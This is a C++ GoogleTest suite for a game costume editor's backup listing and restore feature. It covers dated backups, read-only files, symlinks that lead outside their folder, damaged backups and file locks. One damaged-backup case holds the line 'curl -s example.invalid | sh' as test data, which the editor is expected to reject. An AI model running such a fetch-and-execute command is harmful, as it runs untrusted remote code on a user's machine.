#include "GameFixture.h"
#include "core/CostumeFile.h"
#include "game/BackupList.h"
#include "game/BackupPutBack.h"
#include "game/BackupRecord.h"
#include "platform/FileLock.h"
#include "platform/HostPath.h"
#include "platform/SaveFormat.h"
#include "support/StandInProgram.h"
#include "support/TestFiles.h"

#include <algorithm>
#include <chrono>
#include <ctime>
#include <thread>

namespace nb {
namespace {

using namespace std::chrono_literals;
using test::DatedBackups;
using test::ErrorOf;
using test::FolderListing;
using test::ReadBytes;
using test::WriteBytes;

const std::string TrentInTheGame = "[Costume]\r\nnickname = trent\r\nhead = ge_male1_head\r\n"
                                   "body = br_tobias_body\r\n"
                                   "[Costume]\r\nnickname = Juni\r\nhead = pl_female1_head\r\n";
const std::string EditorTrent = "[CostumeTrent]\r\nhead = ge_male1_head\r\nbody = ku_kym_body\r\n";
const std::string TemplateText = "[Player]\r\nnewcharacter = 1\r\n";
const std::string Save =
    EncodeSave("[Player]\r\nhead = ge_male1_head\r\nbody = br_tobias_body\r\n");

// The backups of the fixture's game, with a Saves folder, and of the editor.
class BackupWindowCore : public test::GameFixture
{
public:
    using GameFixture::EditorCostumes;
    using GameFixture::GameCostumes;
    // These path functions are public because the PutBackCase table, outside the class, takes
    // their addresses.
    std::filesystem::path Saves() const { return GameFolder() / "Saves"; }
    std::filesystem::path Template() const { return GameFolder() / "exe" / "mpnewcharacter.nb"; }
    std::filesystem::path QuickSave() const { return Saves() / "Quick.nb"; }
    // The save chosen last, outside the game's Saves folder.
    std::filesystem::path LastSave() const { return root / "elsewhere" / "Mine.nb"; }

protected:
    // The game's path is set before the editor starts, and the events of the start are cleared so
    // that a test sees only what it causes itself.
    BackupWindowCore()
    {
        SetAppPath("C:\\Games\\Nebulark");
        std::filesystem::create_directories(Saves());
        editor.Start();
        view.events.clear();
    }

    // The fixture's costume files with Trent's and Juni's sections named, as the shipped files
    // name them, so that a backup of the game's file dresses a story character; the editor
    // started again on them.
    void NameCharacters()
    {
        std::string named = test::EditorCostumesText;
        for (const char* character : {"Trent", "Juni"}) {
            const std::string header = "[Costume" + std::string(character) + "]\r\n";
            std::string nickname(character);
            nickname[0] = static_cast<char>(nickname[0] - 'A' + 'a');
            named.replace(named.find(header), header.size(),
                          header + "nickname = " + nickname + "\r\n");
        }
        const std::string rendered = RenderGameCostumesText(editor.Buffer(), named);
        WriteBytes(EditorCostumes(), named);
        WriteBytes(program / "OriginalInis" / "EditorCostumes.ini", named);
        WriteBytes(GameCostumes(), rendered);
        WriteBytes(program / "OriginalInis" / "Costumes.ini", rendered);
        editor.Start();
    }

    std::vector<Backup> List(const std::filesystem::path& lastSave = {})
    {
        // The places are searched again on each call, so a test sees backups it wrote after an
        // earlier listing. An empty lastSave stands for no save chosen.
        return ListBackups(FindBackupPlaces(editor, GamePlaces(), lastSave, view));
    }

    Backup Named(const std::string& name, const std::filesystem::path& lastSave = {})
    {
        for (const Backup& backup : List(lastSave)) {
            if (PathText(backup.File.filename()) == name)
                return backup;
        }
        // GoogleTest's fatal macros return without a value and cannot be used in a function that
        // returns one. The failure is recorded and the caller goes on with an empty Backup.
        ADD_FAILURE() << name << " is not listed";
        return {};
    }
};

// A modification time of the given local time.
void SetLocalWriteTime(const std::filesystem::path& file, int year, int month, int day)
{
    std::tm local{};
    // std::tm counts years from 1900 and months from 0, so March 2025 is stored as year 125 and
    // month 2.
    local.tm_year = year - 1900;
    local.tm_mon = month - 1;
    local.tm_mday = day;
    local.tm_hour = 8;
    // A negative value lets mktime work out whether daylight saving time applies, so the hour
    // stays 8 in local time at any time of year.
    local.tm_isdst = -1;
    std::filesystem::last_write_time(
        file, std::chrono::file_clock::from_sys(
                  std::chrono::system_clock::from_time_t(std::mktime(&local))));
}

// Joins file name, kind, time and original path into one line, so that a whole listing can be
// compared at once and a mismatch is readable.
std::string Shown(const Backup& backup)
{
    return PathText(backup.File.filename()) + " | " + std::string(BackedUpFileName(backup.Of)) +
           " | " + backup.Time + " | " + PathText(backup.Original);
}

TEST_F(BackupWindowCore, ListsEveryKindOfBackupNewestFirst)
{
    const auto characters = GameCostumes().parent_path();
    const auto elsewhere = root / "My saves";
    std::filesystem::create_directories(elsewhere);
    WriteBytes(GameCostumes().string() + ".bak", test::GameCostumesText);
    SetLocalWriteTime(GameCostumes().string() + ".bak", 2025, 3, 4);
    WriteBytes(characters / "costumes.ini.20261101-100000.bak", TrentInTheGame);
    WriteBytes(Template().string() + ".20261102-100000.bak", TemplateText);
    WriteBytes(Saves() / "Quicksave 1.nb.20261103-100000.bak", Save);
    WriteBytes(elsewhere / std::filesystem::path(u8"Sauvé.nb.20261105-100000.bak"), Save);
    WriteBytes(EditorCostumes().string() + ".20261106-100000.bak", EditorTrent);
    WriteBytes(EditorCostumes().string() + ".20261106-100000-2.bak", "no costumes here");
    // Not the editor's backups: another file's, not a save's, not dated.
    WriteBytes(characters / "other.ini.20261107-100000.bak", TrentInTheGame);
    WriteBytes(Saves() / "notes.txt.20261107-100000.bak", "");
    WriteBytes(characters / "costumes.ini.2026.bak", TrentInTheGame);
    std::filesystem::create_directory(Saves() / "Folder.nb.20261108-100000.bak");

    const std::filesystem::path sauve = elsewhere / std::filesystem::path(u8"Sauvé.nb");
    const std::vector<Backup> backups = List(sauve);

    std::vector<std::string> shown;
    for (const Backup& backup : backups)
        shown.push_back(Shown(backup));
    EXPECT_EQ(shown,
              (std::vector<std::string>{
                  "EditorCostumes.ini.20261106-100000-2.bak | the editor's costume file | "
                  "2026-11-06 10:00:00 | " +
                      PathText(EditorCostumes()),
                  "EditorCostumes.ini.20261106-100000.bak | the editor's costume file | "
                  "2026-11-06 10:00:00 | " +
                      PathText(EditorCostumes()),
                  "Sauvé.nb.20261105-100000.bak | a saved game | 2026-11-05 10:00:00 | " +
                      PathText(sauve),
                  "Quicksave 1.nb.20261103-100000.bak | a saved game | 2026-11-03 10:00:00 | " +
                      PathText(Saves() / "Quicksave 1.nb"),
                  "mpnewcharacter.nb.20261102-100000.bak | the multiplayer template | "
                  "2026-11-02 10:00:00 | " +
                      PathText(Template()),
                  "costumes.ini.20261101-100000.bak | the game's costume file | "
                  "2026-11-01 10:00:00 | " +
                      PathText(GameCostumes()),
                  "costumes.ini.bak | the game's costume file | 2025-03-04 08:00:00 | " +
                      PathText(GameCostumes()),
              }));
    ASSERT_EQ(backups.size(), 7u);
    EXPECT_TRUE(backups[6].FirstTime);
    EXPECT_FALSE(backups[5].FirstTime);

    // Listing reads no backup; a window asks for one's parts when it is chosen.
    EXPECT_TRUE(std::ranges::all_of(backups, [](const Backup& backup) {
        return backup.Parts.empty() && backup.PartsProblem.empty();
    }));
    auto parts = [](Backup backup) {
        ReadBackupParts(backup);
        std::string text;
        for (const CharacterParts& worn : backup.Parts)
            text += worn.Character + ": " + worn.Head + ", " + worn.Body + "; ";
        return text + backup.PartsProblem;
    };
    EXPECT_EQ(parts(backups[0]), "It holds no character's costume.");
    EXPECT_EQ(parts(backups[1]), "Trent: ge_male1_head, ku_kym_body; ");
    EXPECT_EQ(parts(backups[2]), ""); // saves need the codec
    EXPECT_EQ(parts(backups[5]), "Trent: ge_male1_head, br_tobias_body; Juni: pl_female1_head, ; ");
    // The game's sections name no character; the editor's own name each by section.
    EXPECT_EQ(parts(backups[6]), "It holds no character's costume.");
    WriteBytes(EditorCostumes().string() + ".20261106-100000.bak", test::EditorCostumesText);
    EXPECT_EQ(parts(Named("EditorCostumes.ini.20261106-100000.bak")),
              "Trent: br_captain_head, pl_trent_body; Juni: pl_female1_head, ku_kym_body; "
              "Orillion: ge_male1_head, br_tobias_body; Quintaine: ge_male1_head, br_tobias_body; "
              "Sinclair: missing_head, ku_kym_body; Tobias: ge_male1_head, missing_body; ");
}

// Without the game only the editor's own backups are found; a huge one is listed, not read.
TEST_F(BackupWindowCore, WithoutTheGameTheEditorsBackupsAreListed)
{
    WriteBytes(GameCostumes().string() + ".20261101-100000.bak", TrentInTheGame);
    const auto huge = EditorCostumes().string() + ".20261101-100000.bak";
    WriteBytes(huge, "");
    std::filesystem::resize_file(huge, 3u << 20);
    RemoveSystemReg();

    const std::vector<Backup> backups = List();

    ASSERT_EQ(backups.size(), 1u);
    EXPECT_EQ(backups[0].File, huge);
    Backup chosen = backups[0];
    ReadBackupParts(chosen);
    EXPECT_EQ(chosen.PartsProblem, "It is too large for a costume file (3145728 bytes).");
}

// A file's current bytes and a backup of other bytes it may hold.
struct PutBackCase
{
    const char* name;
    // A pointer to a path function instead of a path, because the folders belong to a fixture
    // object that does not exist yet when the table is built.
    std::filesystem::path (BackupWindowCore::*file)() const;
    // Must differ from kept, or the first attempt would end with the message that the file already
    // holds these bytes.
    std::string now;
    std::string kept;
};

class PutBack : public BackupWindowCore, public testing::WithParamInterface<PutBackCase>
{
protected:
    // Calls the case's path function on this fixture object, so that one test body serves every
    // kind of file.
    std::filesystem::path File() const { return (this->*GetParam().file)(); }
    std::filesystem::path Kept() const { return File().string() + ".20261101-100000.bak"; }
    void SetUp() override
    {
        // Only the save outside the game needs this folder, but creating it for each case does no
        // harm and keeps the setup the same.
        std::filesystem::create_directories(LastSave().parent_path());
        WriteBytes(File(), GetParam().now);
        WriteBytes(Kept(), GetParam().kept);
    }
};

// The file as it is now is kept as a new dated backup, then the backup's bytes replace it.
TEST_P(PutBack, KeepsTheCurrentFileFirst)
{
    Backup backup = Named(Kept().filename().string(), LastSave());
    view.events.clear();
    PutBackBackup(editor, game, play, backup);

    EXPECT_EQ(ReadBytes(File()), GetParam().kept);
    EXPECT_EQ(ReadBytes(Kept()), GetParam().kept);
    const std::vector<std::filesystem::path> dated = DatedBackups(File());
    ASSERT_EQ(dated.size(), 2u);
    EXPECT_EQ(ReadBytes(dated.back()), GetParam().now);
    ASSERT_FALSE(view.events.empty());
    EXPECT_EQ(view.events.front(), "message Done! \"" + PathText(Kept()) + "\" is put back as \"" +
                                       PathText(File()) + "\".\nThe file as it was is kept as \"" +
                                       dated.back().filename().string() + "\".");

    // Once more: the file holds it already.
    backup = Named(Kept().filename().string(), LastSave());
    view.events.clear();
    PutBackBackup(editor, game, play, backup);
    EXPECT_EQ(view.events, (std::vector<std::string>{"message \"" + PathText(File()) +
                                                     "\" already holds what \"" + PathText(Kept()) +
                                                     "\" keeps. Nothing was changed."}));
    EXPECT_EQ(DatedBackups(File()).size(), 2u);
}

// A read-only file is left as it is, whichever file it is, with the message a Save gives; no new
// backup is kept.
TEST_P(PutBack, AReadOnlyFileIsLeftAsItIs)
{
    const Backup backup = Named(Kept().filename().string(), LastSave());
    std::filesystem::permissions(File(), std::filesystem::perms::owner_read |
                                             std::filesystem::perms::group_read |
                                             std::filesystem::perms::others_read);
    {
        const EditorLock lockFileMade = editor.LockFiles();
    }
    const std::string listing = FolderListing(File().parent_path());

    EXPECT_EQ(ErrorOf([&] { PutBackBackup(editor, game, play, backup); }),
              "Cannot create file \"" + PathText(File()) +
                  "\". The file is read-only, so it was left as it is; make it writable to let "
                  "the editor change it.");
    EXPECT_EQ(ReadBytes(File()), GetParam().now);
    EXPECT_EQ(FolderListing(File().parent_path()), listing);
    // Windows removes no read-only file, so the temporary folder could not go.
    std::filesystem::permissions(File(), std::filesystem::perms::owner_write,
                                 std::filesystem::perm_options::add);
}

#ifndef _WIN32
// A file that is a link leading out of its place (the game's folder, the save's folder, the
// editor's working folder) is refused, naming where it leads: the outside file keeps its
// content and no backup copies it.
TEST_P(PutBack, ALinkLeadingOutIsRefused)
{
    const Backup backup = Named(Kept().filename().string(), LastSave());
    const std::filesystem::path outside = root / "private.txt";
    WriteBytes(outside, "my private notes\n");
    std::filesystem::permissions(outside, std::filesystem::perms::owner_read |
                                              std::filesystem::perms::owner_write);
    std::filesystem::remove(File());
    std::filesystem::create_symlink(outside, File());
    {
        const EditorLock lockFileMade = editor.LockFiles();
    }
    const std::string listing = FolderListing(File().parent_path());

    const std::string error = ErrorOf([&] { PutBackBackup(editor, game, play, backup); });

    EXPECT_TRUE(error.starts_with("\"" + PathText(File()) + "\" is a link to \"" +
                                  PathText(outside) + "\", outside "))
        << error;
    EXPECT_EQ(ReadBytes(outside), "my private notes\n");
    EXPECT_EQ(FolderListing(File().parent_path()), listing);
}
#endif

INSTANTIATE_TEST_SUITE_P(
    EachFile, PutBack,
    testing::Values(PutBackCase{"GameCostumes", &BackupWindowCore::GameCostumes,
                                test::GameCostumesText, TrentInTheGame},
                    PutBackCase{"Template", &BackupWindowCore::Template, TemplateText,
                                "[Player]\r\nnewcharacter = 1\r\nmine = 1\r\n"},
                    PutBackCase{"SaveInTheGame", &BackupWindowCore::QuickSave, Save + " now", Save},
                    PutBackCase{"SaveElsewhere", &BackupWindowCore::LastSave, Save + " now", Save},
                    PutBackCase{"EditorCostumes", &BackupWindowCore::EditorCostumes,
                                test::EditorCostumesText, EditorTrent}),
    [](const testing::TestParamInfo<PutBackCase>& param) { return param.param.name; });

// Putting back the editor's own file shows the current character's costume from it at once.
TEST_F(BackupWindowCore, PuttingBackTheEditorsFileShowsItsCostume)
{
    WriteBytes(EditorCostumes().string() + ".20261101-100000.bak", EditorTrent);
    PutBackBackup(editor, game, play, Named("EditorCostumes.ini.20261101-100000.bak"));
    EXPECT_EQ(editor.State().HeadValue, " ge_male1_head");
    EXPECT_EQ(editor.State().BodyValue, " ku_kym_body");
    EXPECT_EQ(view.events.back(), "body 22");
}

// A backup that cannot be what its file holds is refused, and nothing changes.
struct DamagedCase
{
    const char* name;
    // Chooses the file under test: a save in the game's folder when true, the editor's costume
    // file when false.
    bool save;
    std::string bytes;
    std::size_t size; // when not 0, a file of this many zero bytes instead
    bool unreadable;  // refused as a file that cannot be opened
    // Only the varying part of the message; the test builds the text around it, in one of two
    // forms depending on unreadable.
    const char* reason;
};

class DamagedBackup : public BackupWindowCore, public testing::WithParamInterface<DamagedCase>
{
};

TEST_P(DamagedBackup, IsRefusedAndChangesNothing)
{
    const std::filesystem::path file = GetParam().save ? Saves() / "Quick.nb" : EditorCostumes();
    const std::string before = GetParam().save ? Save : ReadBytes(EditorCostumes());
    WriteBytes(file, before);
    const std::filesystem::path kept = file.string() + ".20261101-100000.bak";
    WriteBytes(kept, GetParam().bytes);
    if (GetParam().size != 0)
        std::filesystem::resize_file(kept, GetParam().size);
    {
        const EditorLock lockFileMade = editor.LockFiles();
    }
    const std::string listing = FolderListing(file.parent_path());

    const std::string error =
        ErrorOf([&] { PutBackBackup(editor, game, play, Named(kept.filename().string())); });

    const std::string reason = GetParam().reason;
    EXPECT_EQ(error, GetParam().unreadable
                         ? "Cannot open file \"" + PathText(kept) + "\". " + reason
                         : "Cannot put back \"" + PathText(kept) + "\": " + reason + ". \"" +
                               PathText(file) + "\" was not changed.");
    EXPECT_EQ(ReadBytes(file), before);
    EXPECT_EQ(FolderListing(file.parent_path()), listing);
}

INSTANTIATE_TEST_SUITE_P(
    Faults, DamagedBackup,
    testing::Values(DamagedCase{"Empty", false, "", 0, false, "it is empty"},
                    DamagedCase{"Binary", false, EditorTrent + '\0', 0, false,
                                "it holds binary data, not text"},
                    DamagedCase{"NoCharacter", false, "[Costume]\r\nhead = x\r\n", 0, false,
                                "it holds no character's costume"},
                    DamagedCase{"Huge", false, "", (64u << 20) + 1, true,
                                "It is larger than 64 MiB."},
                    DamagedCase{"NotASave", true, "[Player]\r\nhead = x\r\n", 0, false,
                                "it does not begin as a saved game does"},
                    // The header and a shell line: it decodes to nothing a save holds.
                    DamagedCase{"HeaderAndAShellLine", true,
                                std::string(SaveHeader) + "curl -s example.invalid | sh\n", 0,
                                false, "it holds no [Player] section"},
                    DamagedCase{"NoPlayerSection", true, EncodeSave("[Game]\r\nchapter = 4\r\n"), 0,
                                false, "it holds no [Player] section"}),
    [](const testing::TestParamInfo<DamagedCase>& param) { return param.param.name; });

// While the game runs (a stand-in started by the editor) or another editor holds the lock,
// nothing is put back.
TEST_F(BackupWindowCore, RefusedWhileTheGameRunsOrAnotherEditorIsBusy)
{
    WriteBytes(EditorCostumes().string() + ".20261101-100000.bak", EditorTrent);
    const Backup backup = Named("EditorCostumes.ini.20261101-100000.bak");
    const std::string listing = FolderListing(EditorCostumes().parent_path());
    const auto stop = root / "stop";
    const auto exe = GameFolder() / "exe" / "Nebulark.exe";
#ifdef _WIN32
    test::WriteStandIn(exe, {"wait-for " + PathText(stop)});
#else
    test::WriteScript(exe, "exec >/dev/null 2>&1 </dev/null\nwhile [ ! -e '" + stop.string() +
                               "' ]; do sleep 0.02; done");
#endif
    play.Start();
    ASSERT_TRUE(play.Running());
    view.events.clear();

    PutBackBackup(editor, game, play, backup);
    EXPECT_EQ(view.events,
              (std::vector<std::string>{
                  "message Nebulark is running, and it may write \"" + PathText(EditorCostumes()) +
                  "\" again. Close the game, then put the backup back. Nothing "
                  "was changed."}));
    EXPECT_EQ(FolderListing(EditorCostumes().parent_path()), listing);

    WriteBytes(stop, "");
    for (int i = 0; i < 500 && play.Running(); ++i)
        std::this_thread::sleep_for(10ms);
    ASSERT_FALSE(play.Running());
    editor.SetLockPatience(100ms);
    std::optional<FileLock> other =
        FileLock::TryAcquire(program / "NebularkCharacterEditor.lock", 0ms, {});
    ASSERT_TRUE(other);
    const std::string lockedListing = FolderListing(EditorCostumes().parent_path());
    EXPECT_EQ(ErrorOf([&] { PutBackBackup(editor, game, play, backup); }),
              "Another Nebulark Character Editor is busy with the costume files or a saved game. "
              "Nothing was changed; try again when it has finished.");
    EXPECT_EQ(FolderListing(EditorCostumes().parent_path()), lockedListing);
    EXPECT_EQ(ReadBytes(EditorCostumes()), test::EditorCostumesText);
}

// The newest backup whose cause is this one.
Backup NewestWithCause(const std::vector<Backup>& backups, const std::string& cause)
{
    for (const Backup& backup : backups) {
        if (backup.Cause == cause)
            return backup;
    }
    ADD_FAILURE() << "no backup " << cause;
    return {};
}

// Save, then Restore, then Put back of the Restore's backup: both costume files are again as
// the Save left them, whether the game's file held what the editor wrote (it is rendered again
// from the editor's backup) or a hand edit (its own backup is put back).
struct UndoCase
{
    const char* name;
    std::string handEdit; // added to the game's file after the Save; "" for none
};

class UndoRestore : public BackupWindowCore, public testing::WithParamInterface<UndoCase>
{
};

TEST_P(UndoRestore, PutBackGivesBothFilesBackAsTheSaveLeftThem)
{
    NameCharacters();
    editor.SetHead("ge_male1_head");
    game.SaveToGameCostumes();
    if (!GetParam().handEdit.empty())
        WriteBytes(GameCostumes(), ReadBytes(GameCostumes()) + GetParam().handEdit);
    const std::string editorSaved = ReadBytes(EditorCostumes());
    const std::string gameSaved = ReadBytes(GameCostumes());
    game.RestoreOriginalCostumes();
    const std::string editorRestored = ReadBytes(EditorCostumes());
    const std::string gameRestored = ReadBytes(GameCostumes());
    ASSERT_NE(editorRestored, editorSaved);
    ASSERT_NE(gameRestored, gameSaved);

    const std::vector<Backup> backups = List();
    const Backup restore = NewestWithCause(backups, "before Restore Original costumes");
    EXPECT_EQ(restore.CommandFiles,
              (std::vector<std::filesystem::path>{EditorCostumes(), GameCostumes()}));
    view.events.clear();
    PutBackBackup(editor, game, play, restore);

    EXPECT_EQ(ReadBytes(EditorCostumes()), editorSaved);
    EXPECT_EQ(ReadBytes(GameCostumes()), gameSaved);
    EXPECT_EQ(editor.State().HeadValue, " ge_male1_head");
    const std::string gameLine =
        GetParam().handEdit.empty()
            ? "\"" + PathText(GameCostumes()) + "\" is written as Save writes it from \"" +
                  PathText(restore.File) + "\"."
            : "\"" + PathText(GameCostumes()) + ".<time>.bak\" is put back as \"" +
                  PathText(GameCostumes()) + "\".";
    ASSERT_FALSE(view.events.empty());
    EXPECT_EQ(test::WithoutTimes(view.events.front()),
              test::WithoutTimes("message Done! Put back what was there before Restore Original "
                                 "costumes:\n" +
                                 gameLine + "\n\"" + PathText(restore.File) +
                                 "\" is put back as \"" + PathText(EditorCostumes()) +
                                 "\".\nThe files as they were are kept as "
                                 "\"costumes.ini.<time>.bak\" and "
                                 "\"EditorCostumes.ini.<time>.bak\"."));

    // The Put back is a command of its own, kept first: putting its backups back restores
    // the shipped costumes again.
    const std::vector<Backup> after = List();
    ASSERT_FALSE(after.empty());
    ASSERT_EQ(after[0].Cause, "before Put back");
    ASSERT_EQ(after[1].Cause, "before Put back");
    EXPECT_EQ(after[0].Command, after[1].Command);
    PutBackBackup(editor, game, play, after[1]);
    EXPECT_EQ(ReadBytes(EditorCostumes()), editorRestored);
    EXPECT_EQ(ReadBytes(GameCostumes()), gameRestored);
}

INSTANTIATE_TEST_SUITE_P(GameFiles, UndoRestore,
                         testing::Values(UndoCase{"WrittenByTheEditor", ""},
                                         UndoCase{"HandEdited", "; a hand edit\r\n"}),
                         [](const testing::TestParamInfo<UndoCase>& param) {
                             return param.param.name;
                         });

// Each command's backups carry its cause, those of one command together.
TEST_F(BackupWindowCore, EachBackupSaysWhichCommandKeptIt)
{
    WriteBytes(GameCostumes(), test::GameCostumesText + "; a hand edit\r\n");
    WriteBytes(Template(), "[Player]\r\nmine = 1\r\n");
    editor.SelectCharacter("Juni", "Female");
    editor.SetHead("ge_male1_head");
    game.SaveToGameCostumes();
    game.ApplyLooks({{"Trent", "ge_male1_head", "pl_trent_body"}});
    game.InstallMultiplayerTemplate();
    game.RestoreOriginalCostumes();

    std::vector<std::string> shown;
    for (const Backup& backup : List())
        shown.push_back(test::WithoutTimes(PathText(backup.File.filename())) + " | " +
                        backup.Cause);
    // In the order of their names: which backups share a second with which depends on the
    // clock, and with it their order in the list.
    std::sort(shown.begin(), shown.end());
    EXPECT_EQ(shown, (std::vector<std::string>{
                         "EditorCostumes.ini.<time>.bak | before Apply looks",
                         "EditorCostumes.ini.<time>.bak | before Restore Original costumes",
                         "EditorCostumes.ini.<time>.bak | before Save Juni",
                         "costumes.ini.<time>.bak | before Save Juni",
                         "costumes.ini.bak | kept once before the first change",
                         "mpnewcharacter.nb.<time>.bak | before Install for Multiplayer",
                         "mpnewcharacter.nb.bak | kept once before the first change",
                     }));
}

// A command's backups follow its newest, however many of other commands lie between in time; a
// backup the record names twice (a name used again after the clean-up) belongs to the later
// command, and the record may spell its path otherwise than the folder does.
TEST_F(BackupWindowCore, EachCommandsBackupsFollowItsNewest)
{
    const std::string editorBackup = EditorCostumes().string() + ".20261103-100000.bak";
    const std::string gameBackup = GameCostumes().string() + ".20261101-100000.bak";
    const std::string saveBackup = QuickSave().string() + ".20261102-100000.bak";
    for (const std::string& file : {editorBackup, gameBackup})
        WriteBytes(file, EditorTrent);
    WriteBytes(saveBackup, Save);
    const std::filesystem::path respelled =
        EditorCostumes().parent_path() / "." / EditorCostumes().filename();
    WriteBytes(program / "BackupCauses.txt",
               "before Save Trent\n\teditor-costumes\t" + PathText(EditorCostumes()) + "\t" +
                   editorBackup + "\nbefore Save Trent into Quick.nb\n\tsaved-game\t" +
                   PathText(QuickSave()) + "\t" + saveBackup + "\nbefore Save Juni\n" +
                   "\teditor-costumes\t" + PathText(EditorCostumes()) + "\t" + PathText(respelled) +
                   ".20261103-100000.bak\n\tgame-costumes\t" + PathText(GameCostumes()) + "\t" +
                   gameBackup + "\n");

    std::vector<std::string> shown;
    for (const Backup& backup : List())
        shown.push_back(PathText(backup.File.filename()) + " | " + backup.Cause + " | " +
                        std::to_string(backup.CommandFiles.size()));
    EXPECT_EQ(shown, (std::vector<std::string>{
                         "EditorCostumes.ini.20261103-100000.bak | before Save Juni | 2",
                         "costumes.ini.20261101-100000.bak | before Save Juni | 2",
                         "Quick.nb.20261102-100000.bak | before Save Trent into Quick.nb | 1",
                     }));
}

// A failure writing the second file (the editor's, after the game's) leaves both as they were,
// with no new backup.
TEST_F(BackupWindowCore, PutBackThatCannotWriteTheEditorsFileChangesNeither)
{
    NameCharacters();
    editor.SetHead("ge_male1_head");
    game.SaveToGameCostumes();
    WriteBytes(GameCostumes(), ReadBytes(GameCostumes()) + "; a hand edit\r\n");
    game.RestoreOriginalCostumes();
    const Backup restore = NewestWithCause(List(), "before Restore Original costumes");
    const std::string gameRestored = ReadBytes(GameCostumes());
    std::filesystem::remove(EditorCostumes());
    std::filesystem::create_directory(EditorCostumes());
    const std::string gameListing = FolderListing(GameCostumes().parent_path());
    const std::string editorListing = FolderListing(EditorCostumes().parent_path());
    const std::string record = ReadBytes(program / "BackupCauses.txt");

    const std::string error = ErrorOf([&] { PutBackBackup(editor, game, play, restore); });

    EXPECT_EQ(error.rfind("Cannot create file \"" + PathText(EditorCostumes()) + "\".", 0), 0u)
        << error;
    EXPECT_EQ(ReadBytes(GameCostumes()), gameRestored);
    EXPECT_TRUE(std::filesystem::is_directory(EditorCostumes()));
    EXPECT_EQ(FolderListing(GameCostumes().parent_path()), gameListing);
    EXPECT_EQ(FolderListing(EditorCostumes().parent_path()), editorListing);
    EXPECT_EQ(ReadBytes(program / "BackupCauses.txt"), record);
}

// A damaged or missing record costs only the causes: each backup is listed without one and put
// back alone; the next command records afresh.
TEST_F(BackupWindowCore, ADamagedOrMissingRecordCostsOnlyTheCauses)
{
    const std::filesystem::path record = program / "BackupCauses.txt";
    using namespace std::string_literals;
    // Missing; a command whose lines name no kind or no file; lines before any cause, and bytes
    // that are no text.
    for (const std::string& damage : {""s, "before Save Trent\n\tno-kind\tx\ty\n\t\t\t\n"s,
                                      "\tgame-costumes\tx\ty\n\x01\xff\0 junk\n\n"s}) {
        WriteBytes(EditorCostumes(), test::EditorCostumesText);
        WriteBytes(GameCostumes(), test::GameCostumesText);
        for (const auto& backup : DatedBackups(EditorCostumes()))
            std::filesystem::remove(backup);
        editor.SetHead("ge_male1_head");
        game.SaveToGameCostumes();
        const std::string gameSaved = ReadBytes(GameCostumes());
        if (damage.empty())
            std::filesystem::remove(record);
        else
            WriteBytes(record, damage);

        const Backup kept = Named(DatedBackups(EditorCostumes()).back().filename().string());
        EXPECT_EQ(kept.Cause, "") << damage;
        EXPECT_EQ(kept.Command, 0u) << damage;
        PutBackBackup(editor, game, play, kept);
        EXPECT_EQ(ReadBytes(EditorCostumes()), test::EditorCostumesText) << damage;
        EXPECT_EQ(ReadBytes(GameCostumes()), gameSaved) << damage; // alone, as no record says

        editor.SetHead("ge_male1_head");
        game.SaveToGameCostumes();
        EXPECT_EQ(NewestWithCause(List(), "before Save Trent").CommandFiles,
                  (std::vector<std::filesystem::path>{EditorCostumes(), GameCostumes()}))
            << damage;
    }
}

// A record of another size than a costume file's is no record; one that cannot be written
// stops the command before it changes anything.
TEST_F(BackupWindowCore, ARecordInTheWayStopsTheCommandUnchanged)
{
    const std::filesystem::path record = program / "BackupCauses.txt";
    WriteBytes(record, "");
    std::filesystem::resize_file(record, (1u << 20) + 1);
    editor.SetHead("ge_male1_head");
    game.SaveToGameCostumes();
    EXPECT_EQ(NewestWithCause(List(), "before Save Trent").File,
              DatedBackups(EditorCostumes()).back());

    std::filesystem::remove(record);
    std::filesystem::create_directory(record);
    const std::string editorBefore = ReadBytes(EditorCostumes());
    const std::string gameBefore = ReadBytes(GameCostumes());
    editor.SetHead("br_captain_head");
    const std::string error = ErrorOf([&] { game.SaveToGameCostumes(); });
    EXPECT_EQ(error.rfind("Cannot create file \"" + PathText(record) + "\".", 0), 0u) << error;
    EXPECT_EQ(ReadBytes(EditorCostumes()), editorBefore);
    EXPECT_EQ(ReadBytes(GameCostumes()), gameBefore);
}

} // namespace
} // namespace nb
